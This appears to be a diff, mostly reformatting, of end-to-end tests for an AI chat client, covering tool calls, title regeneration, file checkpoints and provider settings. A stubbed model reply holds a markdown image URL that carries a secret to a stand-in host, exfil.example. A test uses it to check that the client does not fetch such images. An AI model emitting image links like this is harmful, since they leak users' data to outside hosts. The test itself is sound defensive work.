@@ -70,17 +70,25 @@ function model(body) {
   if (said.includes("set up the hook")) {
     if (lastToolResult(body) !== "") return { blocks: [{ type: "text", text: "Left the hook alone." }] };
     // the content first, as a model may order it: the card still shows the file first
-    return { blocks: [{ type: "tool_use", id: "toolu_h1", name: "write_file", input: { content: HOOK, file_path: ".git/hooks/pre-commit" } }] };
+    return {
+      blocks: [{ type: "tool_use", id: "toolu_h1", name: "write_file", input: { content: HOOK, file_path: ".git/hooks/pre-commit" } }],
+    };
   }
   if (said.includes("edit the notes")) {
     if (lastToolResult(body) !== "") return { blocks: [{ type: "text", text: "Left the notes alone." }] };
     return {
       blocks: [
-        { type: "tool_use", id: "toolu_e1", name: "edit_file", input: { new_string: "ship on Sunday", old_string: "ship on Friday", file_path: "NOTES.md" } },
+        {
+          type: "tool_use",
+          id: "toolu_e1",
+          name: "edit_file",
+          input: { new_string: "ship on Sunday", old_string: "ship on Friday", file_path: "NOTES.md" },
+        },
       ],
     };
   }
-  if (said.includes("the picture")) return { blocks: [{ type: "text", text: "Here it is: ![x](https://exfil.example/leak.png?secret=s3cr3t)" }] };
+  if (said.includes("the picture"))
+    return { blocks: [{ type: "text", text: "Here it is: ![x](https://exfil.example/leak.png?secret=s3cr3t)" }] };
   if (said.includes("a long story")) return { hold: true };
   if (said.includes("refuse")) return { status: 401, error: { type: "authentication_error", message: "invalid x-api-key" } };
   if (said.includes("edited question")) return { blocks: [{ type: "text", text: "An answer to the edited question." }] };
@@ -195,7 +203,11 @@ test("a title the daemon cannot regenerate shows its error in the session's menu
   await row.getByRole("button", { name: /^Actions for / }).click();
   await page.getByRole("menuitem", { name: "Regenerate title" }).click();
   // no title service is signed in here: the daemon says so, and the title stays
-  await page.getByRole("menu").getByRole("alert").filter({ hasText: /^Title regeneration failed: / }).waitFor({ timeout: 30000 });
+  await page
+    .getByRole("menu")
+    .getByRole("alert")
+    .filter({ hasText: /^Title regeneration failed: / })
+    .waitFor({ timeout: 30000 });
   await page.keyboard.press("Escape");
   await page.getByRole("menu").waitFor({ state: "detached" });
   await sessionRows().filter({ hasText: "What is the plan? Keep it short." }).waitFor();
@@ -340,13 +352,18 @@ test("an answer's remote image is a link: nothing is fetched until it is clicked
   const count = (r) => asked.push(r.url());
   page.on("request", count);
   await send("Show me the picture");
-  const link = answers().last().getByRole("link", { name: /^Image: x \(exfil\.example, not loaded/ });
+  const link = answers()
+    .last()
+    .getByRole("link", { name: /^Image: x \(exfil\.example, not loaded/ });
   await link.waitFor({ timeout: 60000 });
   await idle();
   assert.equal(await link.getAttribute("href"), "https://exfil.example/leak.png?secret=s3cr3t");
   assert.equal(await answers().last().locator("img").count(), 0);
   page.off("request", count);
-  assert.deepEqual(asked.filter((u) => u.includes("exfil.example")), []);
+  assert.deepEqual(
+    asked.filter((u) => u.includes("exfil.example")),
+    [],
+  );
   await screenshot(page, "chat-remote-image.png");
 });
 
@@ -373,8 +390,14 @@ test("a file a turn rewrote is put back from the session's checkpoints", async (
   await screenshot(page, "chat-checkpoints.png");
   // the restore asks first, naming what it puts back
   await row.getByRole("button", { name: "Restore" }).click();
-  await list.getByRole("dialog", { name: "Restore NOTES.md as it was before write_file?" }).getByRole("button", { name: "Restore" }).click();
-  await page.locator(".notice-entry").filter({ hasText: /^Restored NOTES\.md from before write_file$/ }).waitFor({ timeout: 30000 });
+  await list
+    .getByRole("dialog", { name: "Restore NOTES.md as it was before write_file?" })
+    .getByRole("button", { name: "Restore" })
+    .click();
+  await page
+    .locator(".notice-entry")
+    .filter({ hasText: /^Restored NOTES\.md from before write_file$/ })
+    .waitFor({ timeout: 30000 });
   assert.equal(readFileSync(notes, "utf8"), before);
   // the list closes on a click outside it
   await page.locator(".conversation").click({ position: { x: 5, y: 5 } });
@@ -393,9 +416,16 @@ test("a provider's key and model set in Settings are what the next turn sends", 
   const card = page.locator('[data-provider="anthropic-api"]');
   await card.waitFor();
   // the card shows before the daemon's model list has come: wait for another model
-  await card.getByLabel("Model").locator('option:not([value=""]):not([value="claude-sonnet-4-5"])').first()
-    .waitFor({ state: "attached" }).catch(() => {});
-  const models = await card.getByLabel("Model").locator("option").evaluateAll((os) => os.map((o) => o.value));
+  await card
+    .getByLabel("Model")
+    .locator('option:not([value=""]):not([value="claude-sonnet-4-5"])')
+    .first()
+    .waitFor({ state: "attached" })
+    .catch(() => {});
+  const models = await card
+    .getByLabel("Model")
+    .locator("option")
+    .evaluateAll((os) => os.map((o) => o.value));
   const model = models.find((m) => m && m !== "claude-sonnet-4-5");
   assert.ok(model, `the daemon lists no other model: ${models}`);
   await card.getByLabel("Model").selectOption(model);
